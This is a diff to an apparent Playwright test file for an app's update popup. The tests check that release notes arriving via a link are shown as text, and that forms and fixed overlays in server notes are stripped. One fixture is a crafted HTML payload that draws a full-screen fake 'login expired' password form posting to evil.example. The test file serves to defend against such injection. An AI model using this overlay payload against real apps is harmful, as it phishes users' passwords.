@@ -24,17 +24,39 @@ test.describe('app update page', () => {
     await login()
   })
 
-  test('an optional update shows both buttons and the sanitised notes; "No upgrade" goes back', async ({ page, openPage }) => {
+  test('an optional update shows both buttons and the link\'s notes as text; "No upgrade" goes back', async ({ page, openPage }) => {
     await openPage(updater({ versionName: '1.2.0', content: NOTES, forceUpdate: '0', downloadUrl: 'https://example.invalid/a.apk' }))
     await expect(popup(page).getByText('Discover new version')).toBeVisible()
     await expect(popup(page).getByText('V1.2.0')).toBeVisible()
     await expect(popup(page).getByText("What's New:")).toBeVisible()
-    await expect(popup(page).locator('b')).toHaveText('新增')
-    await expect(popup(page).locator('img[onerror]')).toHaveCount(0)
+    // text that comes in a link is shown as it was written, never drawn
+    await expect(popup(page).locator('[data-test="link-notes"]')).toHaveText(NOTES)
+    await expect(popup(page).locator('.updater-content b, .updater-content img')).toHaveCount(0)
     expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
     await expect(popup(page).getByRole('button', { name: 'Upgrade now' })).toBeVisible()
     await popup(page).getByRole('button', { name: 'No upgrade' }).click()
     await expect(page.locator('[data-page="pages/APPUpdater/APPUpdater"]')).toHaveCount(0)
+  })
+
+  test('a crafted link can not draw a password form over the app', async ({ page, openPage }) => {
+    const fake = '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><form action="https://evil.example/"><p>登录已过期</p><input type="password" placeholder="请输入密码"><button>确定</button></form></div>'
+    await openPage(updater({ versionName: '9.9.9', content: fake, forceUpdate: '1' }))
+    await expect(popup(page).locator('[data-test="link-notes"]')).toHaveText(fake)
+    await expect(page.locator('form, input[type="password"]')).toHaveCount(0)
+    await expect(page.getByText('登录已过期', { exact: true })).toHaveCount(0)
+  })
+
+  test('the update check shows the server\'s notes as HTML, without its forms or loose positioning', async ({ page, openPage }) => {
+    const notes = '<p>1. 修复若干问题</p><p>2. <b>新增</b>海报分享</p><form action="/x"><input name="pw"><button>提交</button></form><div style="position:fixed;inset:0">遮罩</div>'
+    await page.route('**/api/app/app/version/latest*', (route) =>
+      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, msg: 'ok', data: { versionName: '9.0.0', versionCode: 999, content: notes, downloadUrl: 'https://example.invalid/a.apk', forceUpdate: false } }) }),
+    )
+    await openPage('pages/index/index')
+    await expect(popup(page).getByText('V9.0.0')).toBeVisible()
+    await expect(popup(page).locator('.rich-text b')).toHaveText('新增')
+    await expect(popup(page).locator('form, input')).toHaveCount(0)
+    await expect(popup(page).getByRole('button', { name: '提交' })).toHaveCount(0)
+    await expect(popup(page).getByText('遮罩')).toHaveCSS('position', 'static')
   })
 
   for (const force of ['1', undefined]) {
